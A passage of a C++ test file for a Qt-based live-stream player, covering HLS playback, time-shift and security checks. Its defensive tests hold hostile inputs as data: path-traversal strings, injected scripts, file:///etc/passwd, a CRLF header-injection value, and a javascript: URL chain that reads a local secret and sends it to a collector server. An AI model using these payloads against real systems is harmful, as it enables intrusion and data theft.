  EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
  EXPECT_GT(state.value("currentTime").toDouble(), 1.0) << Describe(state);
  EXPECT_FALSE(state.value("canRetry").toBool());
}

// A live playlist that gets its end mark plays to its last segment and then says so.
TEST_F(PlayerTest, LiveStreamThatEndsSaysSo) {
  std::filesystem::create_directories(media_ / "live");
  const auto write_live = [&](bool ended) {
    std::ifstream in(media_ / "hls" / "index.m3u8");
    std::ofstream out(media_ / "live" / "index.m3u8");
    for (std::string line; std::getline(in, line);) {
      if (line.starts_with("#EXT-X-ENDLIST") || line.starts_with("#EXT-X-PLAYLIST-TYPE")) continue;
      out << (line.ends_with(".ts") ? "../hls/" + line : line) << "\n";
    }
    if (ended) out << "#EXT-X-ENDLIST\n";
  };
  write_live(false);
  TMediaServer server(media_);
  Play(server.Url("/live/index.m3u8"));
  QVariantMap state = WaitForPlayback(0.5);
  ASSERT_EQ(Text(state.value("failure")), "") << Describe(state);

  write_live(true);
  EXPECT_TRUE(
      WaitUntil([&] { return Text((state = State()).value("status")) == "直播已结束"; }, 40000))
      << Describe(state);
  EXPECT_EQ(Text(state.value("mode")), "ended");
  EXPECT_EQ(Text(state.value("failure")), "");
}

// A live playlist paused for a while plays on from where it stood, behind live with the bar and
// the caption saying how far; going on past the live point, and "回到直播", is live again.
TEST_F(PlayerTest, PausedLiveHlsPlaysOnBehindLiveAndGoesBackToLive) {
  const std::filesystem::path long_media = media_ / "long";
  test::MakeTestMedia(long_media, 40);
  const test::TSlidingPlaylist sliding(media_, "long/hls/index.m3u8");
  ASSERT_GE(sliding.segments(), 30u);
  TMediaServer server(media_);
  Play(server.Url("/slide.m3u8"));
  QVariantMap state = WaitForPlayback(0.5);
  ASSERT_EQ(Text(state.value("failure")), "") << Describe(state);
  const auto timeshift = [&] { return (state = State()).value("timeshift").toMap(); };
  EXPECT_FALSE(timeshift().value("shifted").toBool()) << Describe(state);

  Eval("document.getElementById('video').pause(); 1");
  WaitUntil([] { return false; }, 5000);
  Eval("document.getElementById('video').play(); 1");
  EXPECT_TRUE(WaitUntil(
      [&] {
        const QVariantMap now = timeshift();
        return now.value("shifted").toBool() && now.value("behind").toDouble() > 3 &&
               state.value("currentTime").toDouble() > now.value("start").toDouble() + 0.5;
      },
      20000))
      << Describe(timeshift());
  EXPECT_TRUE(Text(Eval("document.getElementById('timeshift-behind').textContent"))
                  .starts_with("时移 -00:0"));
  EXPECT_FALSE(Eval("document.getElementById('timeshift').hidden").toBool());
  // It plays on behind live.
  const double at = timeshift().value("at").toDouble();
  EXPECT_TRUE(WaitUntil([&] { return timeshift().value("at").toDouble() > at + 1; }, 10000));

  const char* const kToLive[] = {
      "document.dispatchEvent(new KeyboardEvent('keydown', {key: 'ArrowRight', shiftKey: true}))",
      "document.getElementById('timeshift-live').click()",
      "document.dispatchEvent(new KeyboardEvent('keydown', {key: 'End'}))",
  };
  for (const char* to_live : kToLive) {
    SCOPED_TRACE(to_live);
    if (!timeshift().value("shifted").toBool()) {
      Eval("document.dispatchEvent(new KeyboardEvent('keydown', {key: 'ArrowLeft'})); 1");
      EXPECT_TRUE(WaitUntil([&] { return timeshift().value("shifted").toBool(); }, 10000))
          << Describe(timeshift());
    }
    Eval(QString::fromLatin1(to_live) + QStringLiteral("; 1"));
    EXPECT_TRUE(WaitUntil([&] { return !timeshift().value("shifted").toBool(); }, 10000))
        << Describe(timeshift());
    EXPECT_TRUE(Eval("document.getElementById('timeshift').hidden").toBool());
  }
  EXPECT_EQ(Text(state.value("failure")), "");
}

TEST_F(PlayerTest, StalledStreamComesBack) {
  TMediaServer server(media_);
  // Longer than the page waits for a segment's first byte, so only a retry gets it.
  server.Stall("/hls/seg002.ts", 1, 15000);
  Play(server.Url("/hls/index.m3u8"));

  const QVariantMap state = WaitForPlayback(4.0);
  EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
  EXPECT_GT(state.value("currentTime").toDouble(), 4.0) << Describe(state);
  int segment_requests = 0;
  for (const TMediaServer::TRequest& request : server.Requests()) {
    segment_requests += request.path == "/hls/seg002.ts";
  }
  EXPECT_GE(segment_requests, 2);
}

TEST_F(PlayerTest, WebPageOpensAsPage) {
  TMediaServer server(media_);
  Play(server.Url("/page.html"));
  EXPECT_TRUE(WaitUntil(
      [&] { return view_.url().toString().toStdString() == server.Url("/page.html"); }, 20000))
      << view_.url().toString().toStdString();
}

TEST_F(PlayerTest, PagesOfOtherOriginsCannotFetchThroughThePlayer) {
  TMediaServer target(media_);
  TMediaServer site(media_);
  bool loaded = false;
  QObject::connect(view_.page(), &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
  view_.load(QUrl(QString::fromStdString(site.Url("/page.html"))));
  ASSERT_TRUE(WaitUntil([&] { return loaded; }, 20000));
  const QString stream = StreamUrl({target.Url("/clip.mp4"), "", "", "", 0, ""}).toString();
  Eval(QStringLiteral("window.answer = 'pending';"
                      "const xhr = new XMLHttpRequest();"
                      "xhr.onload = () => window.answer = 'read ' + xhr.status;"
                      "xhr.onerror = () => window.answer = 'refused';"
                      "xhr.open('GET', '%1'); xhr.send(); 1")
           .arg(stream));
  EXPECT_TRUE(WaitUntil([&] { return Eval("window.answer").toString() != "pending"; }, 20000));
  EXPECT_EQ(Text(Eval("window.answer")), "refused");
  EXPECT_TRUE(target.Requests().empty());
}

// The page's files are served by their plain names, scripts with the JavaScript type module
// scripts need; a path that names no file of the page, however it is spelled, is not found: no
// other resource of the program comes out (the browser pane's channel script among them).
TEST_F(PlayerTest, ServesThePagesOwnFilesByNameAndNothingElse) {
  TMediaServer server(media_);
  Play(server.Url("/missing.m3u8"));
  WaitForFailure();
  struct Case {
    const char* path;
    const char* type;  // nullptr: not served
  };
  const Case cases[] = {
      {"/player.js", "text/javascript; charset=utf-8"},
      {"/probe.js", "text/javascript; charset=utf-8"},
      {"/hls.min.js", "text/javascript; charset=utf-8"},
      {"/streams.css", "text/css; charset=utf-8"},
      {"/nothing.js", nullptr},
      {"/package.json", nullptr},
      {"/", nullptr},
      {"/qwebchannel.js", nullptr},
      {"/..%2F..%2Fqtwebchannel%2Fqwebchannel.js", nullptr},
      {"/%2E%2E%2F%2E%2E%2Fqtwebchannel/qwebchannel.js", nullptr},
      {"/..%5C..%5Cqtwebchannel%5Cqwebchannel.js", nullptr},
      {"/../../qtwebchannel/qwebchannel.js", nullptr},
      {"/web/player.js", nullptr},
  };
  QStringList paths;
  for (const Case& c : cases) paths << QStringLiteral("'%1'").arg(QLatin1String(c.path));
  Eval(QStringLiteral("window.served = null;"
                      "Promise.all([%1].map((path) => new Promise((done) => {"
                      "  const xhr = new XMLHttpRequest();"
                      "  xhr.onload = () => done(xhr.getResponseHeader('Content-Type') || '-');"
                      "  xhr.onerror = () => done('');"
                      "  xhr.open('GET', path); xhr.send();"
                      "}))).then((types) => window.served = types); 1")
           .arg(paths.join(u',')));
  QVariantList served;
  ASSERT_TRUE(
      WaitUntil([&] { return !(served = Eval("window.served").toList()).isEmpty(); }, 20000));
  ASSERT_EQ(served.size(), std::ssize(cases));
  for (size_t i = 0; i < std::size(cases); ++i) {
    SCOPED_TRACE(cases[i].path);
    EXPECT_EQ(Text(served[i]), cases[i].type ? cases[i].type : "");
  }
}

// Script that gets into the page some other way than its own files does not run, and the page
// talks to no server but its own origin.
TEST_F(PlayerTest, PageRunsOnlyItsOwnScripts) {
  TMediaServer server(media_);
  test::TLoopbackServer collector;
  Play(server.Url("/missing.m3u8"));
  WaitForFailure();
  struct Case {
    const char* what;
    std::string attempt;
    const char* ran;  // true when it got through
  };
  const Case cases[] = {
      {"inline script",
       "const s = document.createElement('script'); s.textContent = 'window.ran1 = 1';"
       "document.body.appendChild(s); 1",
       "window.ran1 === 1"},
      {"inline handler",
       "const i = document.createElement('img'); i.setAttribute('onerror', 'window.ran2 = 1');"
       "i.src = 'x:'; document.body.appendChild(i); 1",
       "window.ran2 === 1"},
      {"javascript: address", "location.href = 'javascript:window.ran3 = 1'; 1",
       "window.ran3 === 1"},
      {"request elsewhere",
       "fetch('" + collector.Url("/") + "').then(() => window.ran4 = 1, () => {}); 1",
       "window.ran4 === 1"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Eval(QString::fromStdString(c.attempt));
    int rounds = 0;
    WaitUntil([&] { return ++rounds > 20; }, 10000);
    EXPECT_FALSE(Eval(QString::fromLatin1(c.ran)).toBool());
  }
  EXPECT_EQ(collector.AcceptedConnections(), 0);
}

// The window's pane keeps the player's pages to the program's own navigations; the program's
// own still plays.
TEST_F(PlayerTest, PlaysInAPaneThatKeepsThePlayerToTheProgram) {
  TMediaServer server(media_);
  TBrowserHost pane;
  pane.ProgramOnlyUrls = [](const QUrl& url) {
    return url.scheme() == QLatin1String(kPlayerScheme);
  };
  pane.resize(640, 360);
  pane.show();
  pane.Navigate(
      player_.PageUrl({"演示频道", "演示直播", server.Url("/hls/index.m3u8"), {}}).toString());
  QVariantMap state;
  WaitUntil(
      [&] {
        bool done = false;
        pane.Page()->runJavaScript(
            QStringLiteral("window.qelvuPlayer ? window.qelvuPlayer.state() : null"),
            [&](const QVariant& value) {
              state = value.toMap();
              done = true;
            });
        WaitUntil([&] { return done; }, 10000);
        return state.value("currentTime").toDouble() > 1.0 ||
               !state.value("failure").toString().isEmpty();
      },
      40000);
  EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
  EXPECT_GT(state.value("currentTime").toDouble(), 1.0) << Describe(state);
}

// A stream target, a redirect or a web page in the pane names a "javascript:" address whose
// script, run in the player's origin, would read a server of the user's own network through
// /stream and send what it read elsewhere. None of them may reach a server.
TEST_F(PlayerTest, OnlyHttpTargetsAndTheProgramsOwnPagesReachAServer) {
  test::TLoopbackServer inner;      // the user's own service, with its secret
  test::TLoopbackServer lure;       // where the "javascript:" address's host:port points
  test::TLoopbackServer collector;  // where the secret would go
  lure.AddConnection(test::TServerScript().ReadRequest().Send(
      "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 2\r\n\r\nhi"));
  const std::string attack = "javascript://127.0.0.1:" + std::to_string(lure.Port()) +
                             "/%0Afetch('/stream?url='+encodeURIComponent('" +
                             inner.Url("/secret") + "')).then(r=>r.text()).then(t=>fetch('" +
                             collector.Url("/?") + "'+t))";
  const std::string player_url =
      "qelvu-player://player/play.html?url=" +
      QUrl::toPercentEncoding(QString::fromStdString(attack)).toStdString() +
      "&ua=Evil%2F1.0&referer=http%3A%2F%2Fevil.example%2F";
  std::ofstream(media_ / "frames-player.html") << "<iframe src=\"" << player_url << "\"></iframe>";
  std::ofstream(media_ / "opens-player.html")
      << "<script>location.href = '" << player_url << "';</script>";
  TMediaServer site(media_);
  site.Redirect("/live.m3u8", attack);

  struct Case {
    const char* route;
    std::function<void()> start;
    bool shows_failure;  // the player page itself runs and says why it does not play
  };
  const Case cases[] = {
      {"playlist entry", [&] { Play(attack); }, true},
      {"redirect of an ordinary entry", [&] { Play(site.Url("/live.m3u8")); }, true},
      {"page in the pane frames the player",
       [&] { view_.load(QUrl(QString::fromStdString(site.Url("/frames-player.html")))); }, false},
      {"page in the pane navigates to the player",
       [&] { view_.load(QUrl(QString::fromStdString(site.Url("/opens-player.html")))); }, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.route);
    c.start();
    if (c.shows_failure) {
      const QVariantMap state = WaitForFailure();
      EXPECT_EQ(Text(state.value("failure")), "无法播放：不支持的地址") << Describe(state);
    }
    // Long enough for the whole chain to have run on a build without the checks.
    int rounds = 0;
    WaitUntil([&] { return ++rounds > 60; }, 60000);
    EXPECT_EQ(lure.AcceptedConnections(), 0);
    EXPECT_EQ(inner.AcceptedConnections(), 0);
    EXPECT_EQ(collector.AcceptedConnections(), 0);
  }
}

TEST(StreamUrlTest, CarriesAnyTextBothWays) {
  const TStreamTarget targets[] = {
      {"http://127.0.0.1:8080/live/index.m3u8", "", "", "", 0, ""},
      {"http://h/a b?x=1&y=2#frag", "Mozilla/5.0 (X11; 中文)", "http://ref/?q=a&b=%20", "", 3,
       "0f3a"},
      {"https://[2001:db8::1]:443/频道/流.m3u8?token=a%2Fb+c", "UA=1&2", "", "", 10, "t&=1"},
  };
  TStreamTarget with_cookie = targets[1];
  with_cookie.origin = "http://ref";
  with_cookie.cookie = "sid=a b; k=1&2=%20";
  for (const TStreamTarget& target : {targets[0], targets[1], targets[2], with_cookie}) {
    SCOPED_TRACE(target.url);
    const QUrl url = StreamUrl(target);
    EXPECT_EQ(url.scheme(), QString::fromLatin1(kPlayerScheme));
    const std::optional<TStreamTarget> back =
        ParseStreamUrl(QUrl(url.toString(QUrl::FullyEncoded)));
    ASSERT_TRUE(back);
    EXPECT_EQ(back->url, target.url);
    EXPECT_EQ(back->user_agent, target.user_agent);
    EXPECT_EQ(back->referer, target.referer);
    EXPECT_EQ(back->origin, target.origin);
    EXPECT_EQ(back->cookie, target.cookie);
    EXPECT_EQ(back->hops, target.hops);
    EXPECT_EQ(back->token, target.token);
  }
  // The page writes its queries as a form does: a space is a '+', a '+' is encoded.
  const std::optional<TStreamTarget> from_page =
      ParseStreamUrl(QUrl("qelvu-player://player/stream?url=http%3A%2F%2Fh%2Fa+b&ua=Box+%281%2B2%29"
                          "&cookie=sid%3D1%3B+lang%3Dzh&token=t"));
  ASSERT_TRUE(from_page);
  EXPECT_EQ(from_page->url, "http://h/a b");
  EXPECT_EQ(from_page->user_agent, "Box (1+2)");
  EXPECT_EQ(from_page->cookie, "sid=1; lang=zh");
  EXPECT_FALSE(ParseStreamUrl(QUrl("qelvu-player://player/play.html?url=x")));
  EXPECT_FALSE(ParseStreamUrl(QUrl("qelvu-player://player/stream")));
  // A noncharacter or a byte-order mark cannot come back unchanged through a URL: a page's
  // address holding one names no target at all.
  for (const char* query :
       {"url=http://h/a\uFFFE", "url=http://h/\uFDD0x", "url=\uFEFF", "url=http://h/a&ua=\uFFFF",
        "url=http://h/a&referer=\U0001FFFE", "url=http://h/a&cookie=\uFEFF"}) {
    EXPECT_FALSE(ParseStreamUrl(
        QUrl(QStringLiteral("qelvu-player://player/stream?") + QString::fromUtf8(query))))
        << query;
  }
}

TEST(StreamUrlTest, OnlyHttpAddressesAreFetchedOrFollowed) {
  struct Case {
    std::string url;
    bool fetched;
  };
  const Case cases[] = {
      {"http://127.0.0.1:8080/live.m3u8", true},
      {"HTTPS://cdn.example/a/b.ts?x=1", true},
      {"javascript://127.0.0.1:8080/%0Aalert(1)", false},
      {"JavaScript:alert(1)", false},
      {"data:text/html,<script>alert(1)</script>", false},
      {"file:///etc/passwd", false},
      {"ftp://127.0.0.1:21/x", false},
      {"blob:qelvu-player://player/0", false},
      {"http:/127.0.0.1/x", false},
      {"http:///x", false},
      {"//127.0.0.1/x", false},
      {"http://h/x\r\nX-Injected: 1", false},
      {"", false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.url);
    EXPECT_EQ(IsStreamAddress(c.url), c.fetched);
  }

  TStreamTarget from{"http://a.example/live/index.m3u8", "ua", "ref", "bytes=5-", 2, "t"};
  from.origin = "http://site";
  from.cookie = "sid=1";
  struct Redirect {
    const char* location;
    const char* next;  // nullptr: not followed
    // The cookie goes on to the same host alone, whatever its port or scheme.
    const char* cookie = "";
  };
  const Redirect redirects[] = {
      {"seg.ts", "http://a.example/live/seg.ts", "sid=1"},
      {"https://A.example:8443/z", "https://A.example:8443/z", "sid=1"},
      {"//b.example:81/x", "http://b.example:81/x"},
      {"https://c.example/y", "https://c.example/y"},
      {"javascript://127.0.0.1:8080/%0Aalert(1)", nullptr},
      {"data:text/html,x", nullptr},
      {"file:///etc/passwd", nullptr},
  };
  for (const Redirect& r : redirects) {
    SCOPED_TRACE(r.location);
    const std::optional<TStreamTarget> next = RedirectTarget(from, r.location);
    ASSERT_EQ(next.has_value(), r.next != nullptr);
    if (!next) continue;
    EXPECT_EQ(next->url, r.next);
    EXPECT_EQ(next->hops, 3);
    EXPECT_EQ(next->range, "");
    EXPECT_EQ(next->token, "t");
    EXPECT_EQ(next->user_agent, "ua");
    EXPECT_EQ(next->origin, "http://site");
    EXPECT_EQ(next->cookie, r.cookie);
  }
}

}  // namespace
}  // namespace qelvu
